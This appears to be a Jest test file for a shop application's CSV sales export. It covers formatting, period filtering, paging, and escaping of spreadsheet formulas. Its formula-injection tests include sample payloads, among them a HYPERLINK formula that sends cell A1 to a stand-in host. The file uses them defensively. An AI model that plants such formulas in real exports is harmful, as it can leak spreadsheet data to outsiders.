/**
 * @jest-environment node
 */
import Papa from 'papaparse';

import { memorySink } from '@/lib/byteStreams';
import { buildShop } from '@/test-utils/backupShop';
import { memoryPictures } from '@/test-utils/backupStandIns';
import { manualClock } from '@/test-utils/dbFixtures';

import { setClock } from '../clock';
import { createTestDatabase } from '../testing';
import { type CsvStyle, SALES_COLUMNS, writeSalesCsv } from './salesCsv';

// The clock is a single variable of the clock module, so a moment fixed by one test would carry
// over into the next; null puts the system clock back.
afterEach(() => setClock(null));

const TITLES = Object.fromEntries(SALES_COLUMNS.map((column) => [column, column])) as Record<
  (typeof SALES_COLUMNS)[number],
  string
>;

/** The shop of the backup tests, its sales paid on the 25th of December at 14:03 (the third on the 27th). */
async function shop() {
  const clock = manualClock(new Date(2026, 11, 20, 9, 0));
  const services = createTestDatabase();
  const built = await buildShop(services, memoryPictures());
  const { InvoiceDAO } = services;
  // paid again on the days the test wants: marking renews updated_at
  await services.db.write((writer) =>
    writer.execute("UPDATE invoices SET status = 'DRAFT' WHERE status = 'PAID'", [], ['invoices']),
  );
  clock.set(new Date(2026, 11, 25, 14, 3, 59));
  await InvoiceDAO.markInvoiceAsPaid({ id: built.paid[0].id, numberTransaction: '' });
  await InvoiceDAO.markInvoiceAsPaid({ id: built.paid[1].id, numberTransaction: '' });
  clock.set(new Date(2026, 11, 27, 8, 30));
  await InvoiceDAO.markInvoiceAsPaid({ id: built.paid[2].id, numberTransaction: '' });
  return { ...services, ...built };
}

async function exported(
  services: Awaited<ReturnType<typeof shop>>,
  style: CsvStyle,
  from: Date,
  to: Date,
  pageRows?: number,
) {
  const sink = memorySink();
  const lines = await writeSalesCsv(sink, {
    db: services.db,
    startDate: from,
    endDate: to,
    style,
    titles: TITLES,
    pageRows,
  });
  // as a spreadsheet reads it: a byte-order mark, then UTF-8
  const bytes = sink.bytes();
  const text = Buffer.from(bytes).toString('utf8');
  return {
    lines,
    bytes,
    text,
    rows: Papa.parse<string[]>(text.replace(/^\uFEFF/, ''), {
      delimiter: style === 'fr' ? ';' : ',',
      skipEmptyLines: true,
    }).data,
  };
}

const CHRISTMAS = new Date(2026, 11, 25);

describe('the sales of a period as a spreadsheet', () => {
  test('one row per line of the invoices paid in the period, read back with their totals', async () => {
    const services = await shop();
    const { lines, bytes, text, rows } = await exported(services, 'fr', CHRISTMAS, CHRISTMAS);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(text.startsWith('\uFEFFdate;invoice;customer;')).toBe(true);
    expect(rows[0]).toEqual([...SALES_COLUMNS]);
    expect(lines).toBe(3);
    const [first, second] = services.paid;
    expect(rows.slice(1)).toEqual([
      [
        '2026-12-25 14:03',
        first.number,
        'Awa',
        'Crème brûlée',
        'Pâtisserie',
        '2',
        '1500,00',
        '3000,00',
        'FCFA',
      ],
      [
        '2026-12-25 14:03',
        first.number,
        'Awa',
        'Coca',
        'Boissons',
        '1',
        '500,00',
        '500,00',
        'FCFA',
      ],
      // a name a spreadsheet would run stays text
      [
        '2026-12-25 14:03',
        second.number,
        "'=1+1",
        'Eau',
        'Boissons',
        '3',
        '250,50',
        '751,50',
        'FCFA',
      ],
    ]);
    // the line totals add up to the invoices' amounts
    const total = rows.slice(1).reduce((sum, row) => sum + Number(row[7].replace(',', '.')), 0);
    expect(total).toBe(first.amount + second.amount);
  });

  test('in English: commas between columns, points in numbers, no grouping of thousands', async () => {
    const services = await shop();
    await services.ProductDAO.updateProduct({
      ...services.products.coca,
      id: services.products.coca.id,
      name: 'Coca-Cola',
      category_id: services.categories.drinks.id,
      price: 500,
    });
    const { rows } = await exported(services, 'en', new Date(2026, 11, 27), new Date(2026, 11, 27));
    expect(rows.slice(1).map((row) => row.slice(2))).toEqual([
      // the product's name as it is now
      ['Crème Client', 'Coca-Cola', 'Boissons', '4', '500.00', '2000.00', 'FCFA'],
      ['Crème Client', 'Thé', 'Boissons', '1', '300.00', '300.00', 'FCFA'],
      ['Crème Client', 'Pain', 'Pâtisserie', '2', '200.00', '400.00', 'FCFA'],
    ]);
  });

  test('waiting orders and invoices paid outside the period are left out; pages join without a seam', async () => {
    const services = await shop();
    const whole = await exported(services, 'fr', new Date(2026, 0, 1), new Date(2026, 11, 31));
    expect(whole.lines).toBe(6);
    // Six lines make three full pages, and a fourth, empty read ends the loop. The second page
    // stops after the first of the third invoice's three lines, so the cursor needs the line's
    // rowid too: with the invoice alone, the other two would be skipped.
    const paged = await exported(services, 'fr', new Date(2026, 0, 1), new Date(2026, 11, 31), 2);
    expect(paged.rows).toEqual(whole.rows);
    const none = await exported(services, 'fr', new Date(2026, 11, 26), new Date(2026, 11, 26));
    expect(none.lines).toBe(0);
    // The header is written before the first read, so an empty period still gives it.
    expect(none.rows).toEqual([[...SALES_COLUMNS]]);
  });
});

describe('a text a spreadsheet would run as a formula', () => {
  /** The Christmas export with the second invoice's customer and its product named `text`. */
  async function named(text: string) {
    const services = await shop();
    const second = services.paid[1];
    await services.db.write(async (writer) => {
      await writer.execute(
        'UPDATE invoices SET customer = ? WHERE id = ?',
        [text, second.id],
        ['invoices'],
      );
      await writer.execute(
        'UPDATE products SET name = ? WHERE id = ?',
        [text, services.products.eau.id],
        ['products'],
      );
    });
    const { rows } = await exported(services, 'fr', CHRISTMAS, CHRISTMAS);
    // after the title and the first invoice's two lines
    return rows[3];
  }

  const guarded = (text: string) => [text, `'${text}`];
  const kept = (text: string) => [text, text];
  test.each([
    guarded('=HYPERLINK("http://x.example/?"&A1;"clic")\n'),
    guarded('=1+1\r\nsuite'),
    guarded('+229 97\n00'),
    guarded('-1\n'),
    guarded('@SUM(A1:A9)\nx'),
    guarded('\t=1+1\n'),
    guarded('\r=1+1'),
    kept('Awa\n=1+1'),
    kept('Crème\nbrûlée'),
    kept("'=1+1\n"),
  ])('%j is written %j', async (text, written) => {
    // the customer and the product
    expect((await named(text)).slice(2, 4)).toEqual([written, written]);
  });

  test('a negative amount stays a number', async () => {
    const services = await shop();
    const second = services.paid[1];
    await services.db.write((writer) =>
      writer.execute(
        'UPDATE invoice_products SET price = ? WHERE invoice_id = ?',
        [-250.5, second.id],
        ['invoice_products'],
      ),
    );
    const { rows } = await exported(services, 'fr', CHRISTMAS, CHRISTMAS);
    expect(rows[3].slice(5, 8)).toEqual(['3', '-250,50', '-751,50']);
  });
});
